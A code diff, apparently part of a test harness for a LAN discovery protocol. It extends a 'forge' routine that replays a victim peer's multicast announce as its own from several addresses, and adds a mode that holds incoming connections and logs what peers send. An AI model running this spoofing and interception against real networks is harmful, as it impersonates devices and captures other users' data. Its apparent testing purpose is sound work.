@@ -13,8 +13,12 @@ to `to` (bounded in count and time) and prints {"sent": n}.
 listens on the announce group until it hears an announce from `victim`, then
 repeats that announce as its own every 20 ms for `seconds`, while a TCP
 listener on its port 53318 takes every connection and closes it at once.
-Prints {"heard": bool, "forged": n, "connections": n}; with "say_heard" in
-the plan also {"event": "heard"} once it has the announce to repeat."""
+Prints {"event": "done", "heard": bool, "forged": n, "connections": n}; with
+"say_heard" in the plan also {"event": "heard"} once it has the announce to
+repeat. With "sources" (addresses of this host) the copies leave from each
+of them in turn, each every 20 ms, and each has such a listener; with
+"record" the listeners answer nothing, hold every connection open and print
+{"event": "line", "from": addr, "text": line} for each line they are sent."""
 
 import base64
 import hashlib
@@ -95,32 +99,62 @@ def flood(plan):
 
 
 def forge(plan):
+    import select
     import threading
 
+    sources = plan.get("sources") or [plan["local"]]
     rx = socket.socket(socket.AF_INET, socket.SOCK_DGRAM, socket.IPPROTO_UDP)
     rx.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
     rx.bind(("0.0.0.0", 53317))
     rx.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
                   struct.pack("4s4s", socket.inet_aton(GROUP), socket.inet_aton(plan["local"])))
     rx.settimeout(0.2)
-    tx = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
-    tx.bind((plan["local"], 0))
-    tx.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(plan["local"]))
-    srv = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
-    srv.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
-    srv.bind((plan["local"], 53318))
-    srv.listen(16)
-    srv.settimeout(0.2)
+    txs, servers = [], []
+    for src in sources:
+        tx = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+        tx.bind((src, 0))
+        tx.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(plan["local"]))
+        txs.append(tx)
+        srv = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
+        srv.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+        srv.bind((src, 53318))
+        srv.listen(16)
+        servers.append(srv)
     end = time.monotonic() + float(plan["seconds"])
     counts = {"connections": 0}
+    out = threading.Lock()
+
+    def say(**fields):
+        with out:
+            print(json.dumps(fields), flush=True)
 
     def serve():
+        held = {}  # connection -> (from, buffer)
         while time.monotonic() < end:
-            try:
-                conn, _ = srv.accept()
-            except socket.timeout:
-                continue
-            counts["connections"] += 1
+            ready, _, _ = select.select([*servers, *held], [], [], 0.2)
+            for r in ready:
+                if r in servers:
+                    conn, addr = r.accept()
+                    counts["connections"] += 1
+                    if plan.get("record"):
+                        held[conn] = [addr[0], b""]
+                    else:
+                        conn.close()
+                    continue
+                try:
+                    data = r.recv(65536)
+                except OSError:
+                    data = b""
+                if not data:
+                    r.close()
+                    del held[r]
+                    continue
+                entry = held[r]
+                entry[1] += data
+                while b"\n" in entry[1]:
+                    line, entry[1] = entry[1].split(b"\n", 1)
+                    say(event="line", **{"from": entry[0]}, text=line.decode(errors="replace"))
+        for conn in held:
             conn.close()
 
     server = threading.Thread(target=serve, daemon=True)
@@ -134,14 +168,15 @@ def forge(plan):
         if src == plan["victim"] and b'"pelNearby"' in data:
             copied = data
             if plan.get("say_heard"):
-                print(json.dumps({"event": "heard"}), flush=True)
+                say(event="heard")
     forged = 0
     while copied is not None and time.monotonic() < end:
-        tx.sendto(copied, (GROUP, 53317))
-        forged += 1
+        for tx in txs:
+            tx.sendto(copied, (GROUP, 53317))
+            forged += 1
         time.sleep(0.02)
     server.join(timeout=5)
-    print(json.dumps({"heard": copied is not None, "forged": forged, "connections": counts["connections"]}))
+    say(event="done", heard=copied is not None, forged=forged, connections=counts["connections"])
 
 
 def main():
